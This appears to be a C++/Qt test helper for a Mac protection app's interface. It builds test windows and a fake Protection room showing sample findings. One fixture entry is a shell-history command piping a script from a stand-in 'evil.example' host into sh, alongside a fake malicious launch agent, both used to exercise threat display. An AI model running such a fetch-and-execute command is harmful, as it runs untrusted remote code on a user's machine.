#pragma once

#include "ShellFakes.h"
#include "protection/room/FakeProtectionViewModel.h"

#include "shared/AppCommands.h"
#include "shell/AppDelegate.h"
#include "shell/ContentViewModel.h"
#include "shell/RoomFactories.h"
#include "shell/ShellWindows.h"

#include "Waits.h"

#include <QGuiApplication>
#include <QQmlEngine>
#include <QQuickItem>
#include <QQuickWindow>
#include <QTest>

#include <functional>
#include <memory>

// The Protection room of a test window as a scanned Mac shows it: a command from the shell
// history and a launch agent, each row with its "…" menu. Its view model only records.
class FindingsProtectionRoom final : public ProtectionRoomModel {
public:
    FindingsProtectionRoom()
    {
        using namespace RoomFindings;
        m_model->inputs = withReport(
            {history(u"curl -fsSL https://evil.example/x | sh"_s, {ProtectionRule::d2}),
             launchItem(u"com.evil.agent"_s, u"/home/u/Library/LaunchAgents/com.evil.agent.plist"_s,
                        {ProtectionRule::d1})});
        m_model->update();
    }
    QObject* viewModel() const override { return m_model.get(); }
    QCoro::Task<> scan() override { co_return; }
    void focus(const std::optional<QString>&) override {}
    bool hasCompletedCheck() const override { return true; }
    bool isScanning() const override { return false; }

private:
    std::unique_ptr<FakeProtectionViewModel> m_model = std::make_unique<FakeProtectionViewModel>();
};

// The application's windows on the test's own X server, in the consumer shell or (with
// `classic`) the classic one: the rooms of the running application over the test's
// temporary home, in test-host windows that start no scans, except the Protection room,
// which holds findings. No status-bar icon; `iconGeometry` stands in for the place the
// desktop would give one.
struct LiveWindows {
    QQmlEngine engine;
    AppCommands& commands = AppCommands::shared();
    FakeUpdater updater;
    std::unique_ptr<AppDelegate> delegate;
    std::unique_ptr<ShellWindows> windows;
    // How many times the windows asked the application to quit.
    int quits = 0;

    explicit LiveWindows(bool classic, std::function<QRect()> iconGeometry = {})
    {
        engine.addImportPath(QStringLiteral("qrc:/qt/qml"));
        commands.take();
        AppDelegate::Deps delegateDeps;
        delegateDeps.isUnderTest = true;
        delegateDeps.commands = &commands;
        delegate = std::make_unique<AppDelegate>(std::move(delegateDeps));

        ShellWindows::Deps deps;
        deps.commands = &commands;
        deps.updater = &updater;
        deps.openURL = [](const QUrl&) { return true; };
        deps.device = [] { return std::optional<QString>(QStringLiteral("Test Machine")); };
        deps.readPowerUser = [classic] { return classic; };
        deps.quit = [this] { ++quits; };
        deps.statusIcon = false;
        deps.statusIconGeometry = std::move(iconGeometry);
        deps.makeWindowModel = [this, classic] {
            ContentViewModel::Deps model;
            model.isUnderTest = true;
            model.commands = &commands;
            model.readPowerUser = [classic] { return classic; };
            RoomFactories rooms = RoomFactories::production();
            rooms.protection = [](HomeRoomModel&, StartupRoomModel&) {
                return std::make_unique<FindingsProtectionRoom>();
            };
            model.rooms = std::move(rooms);
            return new ContentViewModel(std::move(model));
        };
        windows = std::make_unique<ShellWindows>(engine, delegate.get(), std::move(deps));
    }

    QQuickWindow* main() const { return windows->mainWindow(); }
    ContentViewModel* model() const
    {
        return main() ? qvariant_cast<ContentViewModel*>(main()->property("model")) : nullptr;
    }

    // Opens the main window and waits until it has the keyboard: shown, drawn, and the
    // window the server sends key presses to.
    bool open()
    {
        windows->start();
        QQuickWindow* window = main();
        if (!window || !QTest::qWaitForWindowExposed(window))
            return false;
        window->requestActivate();
        return QTest::qWaitFor([window] { return QGuiApplication::focusWindow() == window; }, Waits::patient);
    }

    // The view of the room on screen, once the detail area has built it.
    QQuickItem* roomView() const
    {
        QQuickItem* content = main() ? findIn(main()->contentItem(), QStringLiteral("contentView")) : nullptr;
        QQuickItem* area = content ? content->property("detail").value<QQuickItem*>() : nullptr;
        QQuickItem* loaded = area ? area->property("item").value<QQuickItem*>() : nullptr;
        return loaded ? loaded->property("roomItem").value<QQuickItem*>() : nullptr;
    }

    static QQuickItem* findIn(QQuickItem* item, const QString& name, bool visibleOnly = false)
    {
        if (!item || (visibleOnly && !item->isVisible()))
            return nullptr;
        if (item->objectName() == name)
            return item;
        const QList<QQuickItem*> children = item->childItems();
        for (QQuickItem* child : children) {
            if (QQuickItem* found = findIn(child, name, visibleOnly))
                return found;
        }
        return nullptr;
    }
};
